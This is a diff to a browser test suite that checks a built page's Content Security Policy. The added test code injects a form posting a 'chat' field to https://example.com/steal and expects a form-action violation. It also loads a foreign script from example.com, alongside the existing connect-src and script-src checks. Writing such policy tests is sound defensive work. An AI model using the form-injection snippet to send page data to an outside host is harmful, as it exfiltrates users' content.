@@ -18,7 +18,7 @@ describe.skipIf(!fs.existsSync(path.join(BUILT_PAGE, "index.html")))("the packag
     await h?.close();
   });
 
-  it("runs under its policy: no inline or foreign scripts, no connections", async () => {
+  it("runs under its policy: no inline or foreign scripts, no connections, no form sent", async () => {
     const result = await h.run<{
       meta: string;
       inlineRan: boolean;
@@ -37,6 +37,16 @@ describe.skipIf(!fs.existsSync(path.join(BUILT_PAGE, "index.html")))("the packag
         const s = document.createElement("script");
         s.src = "https://example.com/x.js";
         document.head.append(s);
+        // an injected form would carry what the page shows away
+        const form = document.createElement("form");
+        form.method = "post";
+        form.action = "https://example.com/steal";
+        const field = document.createElement("input");
+        field.name = "chat";
+        field.value = "geheim";
+        form.append(field);
+        document.body.append(form);
+        form.submit();
         await new Promise((r) => setTimeout(r, 200));
         return { meta, inlineRan: window.inlineRan === true, fetchBlocked, violations };
       }`,
@@ -44,7 +54,9 @@ describe.skipIf(!fs.existsSync(path.join(BUILT_PAGE, "index.html")))("the packag
     expect(result.meta).toContain("connect-src 'none'");
     expect(result.inlineRan).toBe(false);
     expect(result.fetchBlocked).toBe(true);
-    expect(result.violations).toEqual(expect.arrayContaining(["connect-src", "script-src-elem"]));
+    expect(result.violations).toEqual(
+      expect.arrayContaining(["connect-src", "script-src-elem", "form-action"]),
+    );
   });
 
   it("reaches no other file on the disk: no frame, image, script or fetch of one", async () => {
